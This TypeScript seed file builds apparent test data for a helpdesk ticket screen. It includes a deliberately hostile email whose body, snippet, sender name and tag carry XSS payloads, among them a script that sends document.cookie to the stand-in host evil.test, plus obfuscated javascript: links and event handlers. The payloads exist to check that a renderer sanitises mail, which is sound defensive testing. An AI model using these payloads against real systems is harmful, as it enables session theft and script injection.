import {
  ACME,
  ASHA,
  BEN,
  channelName,
  CHLOE,
  ClientRecord,
  Conversation,
  ConversationState,
  DEV,
  GLOBEX,
  Inbox,
  MessageBody,
  SeedData,
  Tag,
} from './seed';

// Ticket mode's share of the seed, laid over the base seed: a second inbox for the second
// company, enough open tickets in one inbox to page, Bcc copies, one hostile mail, a tag
// catalogue long enough to page, and more tags on mails. Deterministic like the base seed.

/** the inbox whose open tickets fill more than one page of 25 */
export const PAGED_INBOX = 301;
export const GLOBEX_RETURNS = 304;
/** the ticket whose first mail carries script, event handlers and a javascript: link */
export const HOSTILE_TICKET = 5002;

export const HOSTILE_HTML =
  '<p>Please see below</p><script>fetch("http://evil.test/?c="+document.cookie)</script>' +
  '<img src="x" onerror="alert(1)"><a href="javascript:alert(2)">Track my order</a>' +
  '<iframe src="http://evil.test/frame"></iframe><p style="position:fixed;top:0">Kind regards</p>';

const EXTRA_SUBJECTS = [
  'Where is my refund?',
  'Wrong size delivered',
  'Password reset link expired',
  'Invoice for March',
  'Cancel my order',
  'Coupon does not apply',
  'Two charges on my card',
  'Gift wrap request',
];

const CUSTOMER_MAILS = [
  'I have been waiting for two weeks now.',
  'Could you send me a copy of the invoice?',
  'The parcel arrived damaged, photos attached.',
  'Please call me back on my mobile.',
  'Is there any update on this?',
];

const EXTRA_TAGS = [
  'returns',
  'exchange',
  'invoice',
  'payment',
  'delivery',
  'damaged',
  'missing-item',
  'discount',
  'coupon',
  'subscription',
  'cancel',
  'account',
  'password',
  'app',
  'website',
  'feature-request',
  'complaint',
  'praise',
  'escalated',
  'waiting-on-customer',
  'waiting-on-finance',
  'sales-lead',
  'wholesale',
  'gift',
  'priority-low',
  'priority-high',
  'spam',
  'duplicate',
  'translation',
  'b2b',
  'press',
  'partner',
  'legal',
  'gdpr',
  'tax',
];

interface ExtraTicket {
  companyId: number;
  inboxId: number;
  state: ConversationState;
  assignee?: { type: 'agent' | 'team'; id: number };
}

function extraTickets(): ExtraTicket[] {
  const acme: ExtraTicket[] = Array.from({ length: 24 }, (_, i) => ({
    companyId: ACME,
    inboxId: PAGED_INBOX,
    state: 'opened',
    assignee:
      i % 4 === 0
        ? { type: 'agent', id: ASHA }
        : i % 4 === 1
          ? { type: 'agent', id: BEN }
          : i % 8 === 2
            ? { type: 'team', id: 202 }
            : undefined,
  }));
  const globex: ExtraTicket[] = [
    { companyId: GLOBEX, inboxId: GLOBEX_RETURNS, state: 'opened' },
    {
      companyId: GLOBEX,
      inboxId: GLOBEX_RETURNS,
      state: 'opened',
      assignee: { type: 'agent', id: ASHA },
    },
    {
      companyId: GLOBEX,
      inboxId: GLOBEX_RETURNS,
      state: 'snoozed',
      assignee: { type: 'agent', id: CHLOE },
    },
    { companyId: GLOBEX, inboxId: GLOBEX_RETURNS, state: 'closed' },
  ];
  return [...acme, ...globex];
}

export function extendTicketSeed(data: SeedData): SeedData {
  const now = data.now;
  const ago = (minutes: number) => now - Math.round(minutes * 60_000);
  let messageSeq = Math.max(
    0,
    ...Object.values(data.messages)
      .flat()
      .map((m) => m.id),
  );
  const push = (conv: Conversation, body: Omit<MessageBody, 'chat_id'>, timetoken: number) => {
    const entry = { id: ++messageSeq, message: { ...body, chat_id: conv.id }, timetoken };
    (data.messages[conv.id] ??= []).push(entry);
    conv.last_message = { message: entry.message, timetoken };
  };

  const returns: Inbox = {
    id: GLOBEX_RETURNS,
    company_id: GLOBEX,
    name: 'Returns',
    email: 'returns@globex.test',
  };
  data.inboxes.push(returns);
  for (const agent of data.agents) {
    if (agent.id === ASHA || agent.id === CHLOE) agent.inboxIds.push(GLOBEX_RETURNS);
  }

  // Bcc on the agents' replies: the audit mailbox gets a copy.
  for (const conv of data.conversations.filter((c) => c.origin === 'mail')) {
    for (const m of data.messages[conv.id] ?? []) {
      if (m.message.type === 'mail' && m.message.sender_id !== undefined)
        m.message.content.bcc = [`audit@${conv.company_id === ACME ? 'acme' : 'globex'}.test`];
    }
  }

  // The hostile mail: its body and its snippet both carry what a renderer must not run.
  const hostile = data.messages[HOSTILE_TICKET]?.find((m) => m.message.type === 'mail');
  if (hostile) {
    const id = String(hostile.message.content.message_id);
    hostile.message.content.snippet = '<p>Please see below</p><img src="x" onerror="alert(1)">';
    data.mailBodies[id] = `<html><body>${HOSTILE_HTML}</body></html>`;
  }

  // More tickets: past one page in the paged inbox, and every list of the second Globex inbox.
  const nextNumber: Record<number, number> = {};
  for (const t of data.conversations.filter((c) => c.ticket_id !== undefined))
    nextNumber[t.company_id] = Math.max(nextNumber[t.company_id] ?? 0, t.ticket_id! + 1);
  const clientsOf = (companyId: number): ClientRecord[] =>
    data.clients.filter((c) => c.company_id === companyId && c.id < 1_000_000);
  let id = Math.max(...data.conversations.filter((c) => c.origin === 'mail').map((c) => c.id));
  extraTickets().forEach((slot, index) => {
    id += 1;
    const clients = clientsOf(slot.companyId);
    const client = clients[(index * 5 + 2) % clients.length];
    const inbox = data.inboxes.find((b) => b.id === slot.inboxId)!;
    const conv: Conversation = {
      id,
      company_id: slot.companyId,
      channel: channelName(slot.companyId, id),
      customer_name: client.n,
      client_id: client.id,
      origin: 'mail',
      state: slot.state,
      snoozed_till:
        slot.state === 'snoozed'
          ? new Date(now + 6 * 3_600_000).toISOString().replace(/\.\d{3}Z$/, 'Z')
          : null,
      assignee_type: slot.assignee?.type ?? null,
      assignee_id: slot.assignee?.id ?? null,
      team_id: slot.assignee?.type === 'team' ? slot.assignee.id : null,
      cc_unread_count: 0,
      ticket_id: nextNumber[slot.companyId]++,
      subject: EXTRA_SUBJECTS[index % EXTRA_SUBJECTS.length],
      inbox_id: slot.inboxId,
      unread_count: slot.state === 'opened' && index % 3 === 0 ? 1 : 0,
    };
    data.conversations.push(conv);
    const agentId =
      slot.assignee?.type === 'agent' ? slot.assignee.id : slot.companyId === ACME ? DEV : CHLOE;
    const agent = data.agents.find((a) => a.id === agentId)!;
    const count = 1 + (index % 3);
    for (let n = 0; n < count; n++) {
      const fromAgent = n % 2 === 1;
      const messageId = `<x${id}-${n}@${fromAgent ? 'agents.test' : 'mail.test'}>`;
      const snippet = fromAgent
        ? '<p>Thank you for your patience, we are on it.</p>'
        : `<p>${CUSTOMER_MAILS[(index + n) % CUSTOMER_MAILS.length]}</p>`;
      data.mailBodies[messageId] =
        `<html><body>${snippet}<p>Ticket #${conv.ticket_id}</p><p>${fromAgent ? agent.name : client.n}</p></body></html>`;
      push(
        conv,
        {
          type: 'mail',
          message_type: 'text-attachment',
          ...(fromAgent ? { sender_id: agent.id } : {}),
          content: {
            message_id: messageId,
            thread_id: id * 10,
            from: fromAgent ? inbox.email : client.e,
            from_name: fromAgent ? agent.name : client.n,
            to: fromAgent ? [client.e] : inbox.email,
            cc: n === 0 && index % 5 === 0 ? [`partner@${client.e.split('@')[1]}`] : [],
            bcc: fromAgent ? [`audit@${slot.companyId === ACME ? 'acme' : 'globex'}.test`] : [],
            subject: `${n === 0 ? '' : 'Re: '}${conv.subject}`,
            snippet,
            attachment: [],
          },
        },
        // older than the base tickets, so the base seed's order on the first page stays
        ago(60 * 20 + index * 53 + (count - n) * 17),
      );
    }
    if (slot.state === 'closed')
      push(
        conv,
        { type: 'post-feedback', message_type: 'text', rating: 5, content: { text: '' } },
        ago(60 * 20 + index * 53 - 5),
      );
  });

  // The tag catalogue: long enough to page (20 a page) in the first company.
  let tagId = Math.max(...data.tags.map((t) => t.tag_id));
  const more: Tag[] = EXTRA_TAGS.map((tag_name) => ({
    tag_id: ++tagId,
    company_id: ACME,
    tag_name,
    is_archived: false,
  }));
  more.push(
    { tag_id: ++tagId, company_id: GLOBEX, tag_name: 'returns', is_archived: false },
    { tag_id: ++tagId, company_id: GLOBEX, tag_name: 'refund', is_archived: false },
  );
  data.tags.push(...more);

  // A second tag on a later mail of the first ticket, and one on a Globex ticket.
  const tagOf = (companyId: number, name: string) => {
    const t = data.tags.find((x) => x.company_id === companyId && x.tag_name === name)!;
    return { tag_id: t.tag_id, tag_name: t.tag_name };
  };
  const firstAcme = data.conversations.find((c) => c.origin === 'mail' && c.company_id === ACME)!;
  const later = data.messages[firstAcme.id].filter((m) => m.message.type === 'mail').at(-1);
  if (later)
    data.mailTags.push({
      conversation_id: firstAcme.id,
      time_token: later.timetoken,
      tag: [tagOf(ACME, 'urgent'), tagOf(ACME, 'vip')],
    });
  const globexTicket = data.conversations.find(
    (c) => c.origin === 'mail' && c.company_id === GLOBEX,
  )!;
  data.mailTags.push({
    conversation_id: globexTicket.id,
    time_token: data.messages[globexTicket.id][0].timetoken,
    tag: [tagOf(GLOBEX, 'priority')],
  });
  return extendMailShowcase(data);
}

/** the ticket whose first mail is a long newsletter with pictures of every origin */
export const SHOWCASE_TICKET = 5001;
/**
 * Where the mails' remote pictures point: another origin on the loopback address, where nothing
 * listens; a journey answers it itself and counts what the page asked for.
 */
export const REMOTE_PICTURES = 'http://127.0.0.1:9/';

/** What a hostile mail sets on the page if any of it ever runs. */
export const HOSTILE_FLAG = '__zuviHostileRan';
const RAN = `window.${HOSTILE_FLAG}=1`;

/** The hostile mail's further payloads: vector graphics, frames, handlers, links and a tracker. */
export const HOSTILE_MAIL_EXTRA =
  `<svg onload="${RAN}"><script>${RAN}</script><foreignObject><img src="x" onerror="${RAN}"></foreignObject></svg>` +
  `<iframe srcdoc="<script>parent.${RAN}</script>"></iframe>` +
  `<div onclick="${RAN}" onmouseover="${RAN}">Hover over this line</div>` +
  `<a href="javascript:${RAN}">Open the order page</a> ` +
  `<a href="JaVaScRiPt&colon;${RAN}">Confirm my address</a> ` +
  `<a href="data:text/html,<script>${RAN}</script>">View the receipt</a>` +
  `<img src="${REMOTE_PICTURES}hostile-pixel.png" width="1" height="1">` +
  `<style>body{display:none}</style><object data="javascript:${RAN}"></object>` +
  '<p>End of the hostile mail</p>';

function newsletter(ownPicture: string): string {
  const sections = [
    'Spring collection',
    'Free returns for members',
    'How to care for linen',
    'Our stores near you',
    'Gift cards',
    'Questions and answers',
  ];
  const paragraph =
    'Thank you for shopping with us. Every order is packed by hand in our workshop and sent ' +
    'within two working days. If something is not right, write back to this mail and the team ' +
    'will sort it out with you.';
  return (
    '<html><head><style>.x{color:red}</style></head><body>' +
    '<h2>Order 4471: your refund is on its way</h2>' +
    `<img src="${REMOTE_PICTURES}newsletter/banner.png" alt="banner">` +
    sections
      .map(
        (title, i) =>
          `<h3>${title}</h3><p>${paragraph}</p>` +
          (i === 1 ? `<p><img src="${ownPicture}" alt="parcel"></p>` : '') +
          (i === 3 ? `<p><img src="${REMOTE_PICTURES}newsletter/map.png?open=1"></p>` : '') +
          `<ul><li>Point ${i + 1}.1</li><li>Point ${i + 1}.2</li></ul>`,
      )
      .join('') +
    '<p>Read more at <a href="https://acme.test/newsletter">acme.test/newsletter</a>.</p>' +
    '<p>Kind regards,<br>The Acme team</p></body></html>'
  );
}

/**
 * Mails that a ticket screen must draw with care: a long newsletter with the company's own
 * picture, remote trackers and an attachment, and a hostile mail whose sender name, snippet, body
 * and tag all carry payloads.
 */
function extendMailShowcase(data: SeedData): SeedData {
  const attachments = Object.values(data.messages)
    .flat()
    .flatMap((m) =>
      Array.isArray(m.message.content.attachment) ? m.message.content.attachment : [],
    )
    .map((a) => (a && typeof a === 'object' ? (a as { path?: unknown }).path : undefined));
  const png = attachments.find(
    (p): p is string => typeof p === 'string' && p.endsWith('sample.png'),
  );
  const first = data.messages[SHOWCASE_TICKET]?.find((m) => m.message.type === 'mail');
  if (first && png) {
    data.mailBodies[String(first.message.content.message_id)] = newsletter(png);
  }

  const hostile = data.messages[HOSTILE_TICKET]?.find((m) => m.message.type === 'mail');
  const ticket = data.conversations.find((c) => c.id === HOSTILE_TICKET);
  if (hostile && ticket) {
    const id = String(hostile.message.content.message_id);
    hostile.message.content.from_name = `<img src=x onerror="${RAN}">Mallory <b>Mailer</b>`;
    hostile.message.content.snippet = `<p>Please see below</p><script>${RAN}</script><img src="x" onerror="${RAN}">`;
    data.mailBodies[id] = (data.mailBodies[id] ?? '').replace(
      '</body>',
      `${HOSTILE_MAIL_EXTRA}</body>`,
    );
    const tag: Tag = {
      tag_id: Math.max(...data.tags.map((t) => t.tag_id)) + 1,
      company_id: ticket.company_id,
      tag_name: `<svg onload="${RAN}">`,
      is_archived: false,
    };
    data.tags.push(tag);
    data.mailTags.push({
      conversation_id: ticket.id,
      time_token: hostile.timetoken,
      tag: [{ tag_id: tag.tag_id, tag_name: tag.tag_name }],
    });
  }
  return data;
}

// What the ticket list screens need beyond the base: agents who work in more than one inbox (the
// agent sheet lists only the current inbox's), and a size option of bulk tickets for benchmarks.

/** the first bulk ticket's id; bulk tickets are open, in the paged inbox, older than the rest */
export const BULK_TICKET_FROM = 200_000;

export function ticketScreenSeed(data: SeedData, bulkTickets = 0): SeedData {
  agentsInSeveralInboxes(data);
  addBulkTickets(data, bulkTickets);
  return data;
}

/** Dev Mehta answers Support as well as Billing; Ben stays in Support only. */
function agentsInSeveralInboxes(data: SeedData): void {
  const dev = data.agents.find((a) => a.id === DEV);
  if (dev && !dev.inboxIds.includes(PAGED_INBOX)) dev.inboxIds.push(PAGED_INBOX);
}

function addBulkTickets(data: SeedData, count: number): void {
  const extra = Math.max(0, Math.floor(count));
  if (extra === 0) return;
  const inbox = data.inboxes.find((b) => b.id === PAGED_INBOX)!;
  const oldest = Math.min(...data.conversations.map((c) => c.last_message?.timetoken ?? data.now));
  let messageSeq = Math.max(
    0,
    ...Object.values(data.messages)
      .flat()
      .map((m) => m.id),
  );
  let ticketNo = Math.max(
    0,
    ...data.conversations.filter((c) => c.company_id === ACME).map((c) => c.ticket_id ?? 0),
  );
  let clientId = Math.max(...data.clients.map((c) => c.id));
  for (let i = 0; i < extra; i++) {
    const id = BULK_TICKET_FROM + i;
    const client: ClientRecord = {
      id: ++clientId,
      company_id: ACME,
      n: `Bulk Customer ${i}`,
      p: '',
      e: `bulk.ticket${i}@mail.test`,
      uuid: `zv-bulk-ticket-${i}`,
      c: new Date(data.now - 86_400_000).toISOString(),
      call_rcs_status: { rcs: { message: '' } },
      blocked: false,
    };
    data.clients.push(client);
    const assignee = i % 4 === 0 ? ASHA : i % 4 === 1 ? BEN : null;
    const subject = EXTRA_SUBJECTS[i % EXTRA_SUBJECTS.length];
    const conv: Conversation = {
      id,
      company_id: ACME,
      channel: channelName(ACME, id),
      customer_name: client.n,
      client_id: client.id,
      origin: 'mail',
      state: 'opened',
      snoozed_till: null,
      assignee_type: assignee === null ? null : 'agent',
      assignee_id: assignee,
      team_id: null,
      cc_unread_count: 0,
      ticket_id: ++ticketNo,
      subject,
      inbox_id: PAGED_INBOX,
      unread_count: 0,
    };
    data.conversations.push(conv);
    const messageId = `<bulk${id}@mail.test>`;
    const snippet = `<p>${CUSTOMER_MAILS[i % CUSTOMER_MAILS.length]}</p>`;
    data.mailBodies[messageId] = `<html><body>${snippet}</body></html>`;
    const message: MessageBody = {
      type: 'mail',
      message_type: 'text-attachment',
      chat_id: id,
      content: {
        message_id: messageId,
        thread_id: id * 10,
        from: client.e,
        from_name: client.n,
        to: inbox.email,
        cc: [],
        bcc: [],
        subject,
        snippet,
        attachment: [],
      },
    };
    const timetoken = oldest - (i + 1) * 60_000;
    data.messages[id] = [{ id: ++messageSeq, message, timetoken }];
    conv.last_message = { message, timetoken };
  }
}
